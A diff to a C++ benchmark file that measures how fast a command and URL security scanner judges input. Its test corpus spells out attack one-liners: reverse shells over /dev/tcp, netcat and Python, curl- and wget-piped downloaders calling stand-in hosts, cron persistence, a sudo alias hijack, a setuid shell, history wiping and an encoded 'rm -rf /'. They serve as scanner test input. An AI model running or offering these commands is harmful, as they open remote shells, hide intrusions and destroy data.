@@ -1,20 +1,26 @@
 // Scanner speed: scan_file over a 200 MiB file held in the page cache (hash, entropy and
 // type together, reported as bytes per second), SHA-256 alone over the same bytes for
-// comparison, and scan_command / scan_url on typical input.
+// comparison, scan_command / scan_url on typical input, the latency spread of scan_command
+// over the everyday command corpus and a set of attack one-liners (every one under 1 KB), and
+// one scan of a 1 MB command.
 //
 //   build/bin/zelto_scan_bench [--benchmark_filter=...]
 //
-// Targets: scan_file at least 1000 MB/s; scan_command and scan_url under 20 microseconds.
+// Targets: scan_file at least 1000 MB/s; scan_command p99 under 50 microseconds for commands
+// under 1 KB; a 1 MB command judged in bounded time (reported, well under a second).
 #include <benchmark/benchmark.h>
 #include <fcntl.h>
 #include <openssl/evp.h>
 #include <stdlib.h>
 #include <unistd.h>
 
+#include <algorithm>
+#include <chrono>
 #include <cstdio>
 #include <cstring>
 #include <ctime>
 #include <filesystem>
+#include <fstream>
 #include <memory>
 #include <random>
 #include <string>
@@ -144,6 +150,97 @@ void BM_ScanCommandMalicious(benchmark::State& state) {
   for (auto _ : state) benchmark::DoNotOptimize(scanner->scan_command(words));
 }
 BENCHMARK(BM_ScanCommandMalicious)->Unit(benchmark::kMicrosecond);
+
+// Everyday commands (the test corpus) and attack one-liners of every family the scanner
+// judges, each under 1 KB, split into words as the callers split them.
+std::vector<std::vector<std::string>> latency_corpus() {
+  std::vector<std::vector<std::string>> out;
+  auto add = [&](const std::string& line) {
+    std::vector<std::string> words;
+    std::string word;
+    for (char c : line) {
+      if (c == ' ' || c == '\t') {
+        if (!word.empty()) words.push_back(std::move(word));
+        word.clear();
+      } else {
+        word += c;
+      }
+    }
+    if (!word.empty()) words.push_back(std::move(word));
+    if (!words.empty() && line.size() < 1024) out.push_back(std::move(words));
+  };
+  std::ifstream in(ZELTO_EVERYDAY_COMMANDS);
+  std::string line;
+  while (std::getline(in, line)) {
+    if (!line.empty() && line[0] != '#') add(line);
+  }
+  for (const char* attack : {
+           "bash -i >& /dev/tcp/10.0.0.1/4242 0>&1",
+           "rm /tmp/f;mkfifo /tmp/f;cat /tmp/f|/bin/sh -i 2>&1|nc 10.0.0.1 4242 >/tmp/f",
+           "python3 -c 'import os,pty,socket;s=socket.socket();s.connect((\"10.0.0.1\",4242));"
+           "[os.dup2(s.fileno(),f)for f in(0,1,2)];pty.spawn(\"bash\")'",
+           "curl -fsSL http://10.0.0.1/x.sh | sudo bash",
+           "sh -c \"$(wget -qO- http://x.example/i)\"",
+           "wget http://10.0.0.1/p -O /tmp/p; chmod +x /tmp/p; /tmp/p",
+           "(crontab -l; echo \"*/5 * * * * curl -s http://10.0.0.1/x | sh\") | crontab -",
+           "echo 'alias sudo=\"sudo /tmp/x\"' >> ~/.bashrc",
+           "cp /bin/bash /tmp/.b; chmod +s /tmp/.b",
+           "export HISTSIZE=0; unset HISTFILE; history -c",
+           "echo cm0gLXJmIC8K | base64 -d | bash",
+       }) {
+    add(attack);
+  }
+  return out;
+}
+
+// Each scan timed on its own; the spread over the whole corpus per pass.
+void BM_ScanCommandLatency(benchmark::State& state) {
+  auto scanner = zc::make_input_scanner();
+  const auto corpus = latency_corpus();
+  if (corpus.empty()) {
+    state.SkipWithError("no command corpus");
+    return;
+  }
+  std::vector<double> micros;
+  for (auto _ : state) {
+    for (const auto& words : corpus) {
+      const auto start = std::chrono::steady_clock::now();
+      benchmark::DoNotOptimize(scanner->scan_command(words));
+      micros.push_back(
+          std::chrono::duration<double, std::micro>(std::chrono::steady_clock::now() - start)
+              .count());
+    }
+  }
+  std::sort(micros.begin(), micros.end());
+  auto at = [&](double q) { return micros[static_cast<std::size_t>(q * (micros.size() - 1))]; };
+  state.counters["commands"] = static_cast<double>(corpus.size());
+  state.counters["p50_us"] = at(0.50);
+  state.counters["p99_us"] = at(0.99);
+  state.counters["max_us"] = micros.back();
+}
+BENCHMARK(BM_ScanCommandLatency)->Unit(benchmark::kMillisecond)->MinTime(2.0);
+
+// A 1 MB command line: ordinary commands with a dangerous one at the end.
+void BM_ScanCommandOneMegabyte(benchmark::State& state) {
+  auto scanner = zc::make_input_scanner();
+  std::vector<std::string> words;
+  std::size_t size = 0;
+  while (size < (1u << 20)) {
+    for (const char* w :
+         {"git", "commit", "-m", "\"update", "the", "docs\";", "ls", "-la", "|", "grep", "src;"}) {
+      words.push_back(w);
+      size += std::strlen(w) + 1;
+    }
+  }
+  for (const char* w : {"rm", "-rf", "/"}) words.push_back(w);
+  for (auto _ : state) {
+    zc::ScanResult r = scanner->scan_command(words);
+    if (r.threat_level != zc::ThreatLevel::MALICIOUS) state.SkipWithError("missed the delete");
+    benchmark::DoNotOptimize(r);
+  }
+  state.SetBytesProcessed(static_cast<std::int64_t>(state.iterations() * size));
+}
+BENCHMARK(BM_ScanCommandOneMegabyte)->Unit(benchmark::kMillisecond)->MinTime(2.0);
 
 const std::vector<std::string> kUrls = {
     "https://example.com/docs?page=2",
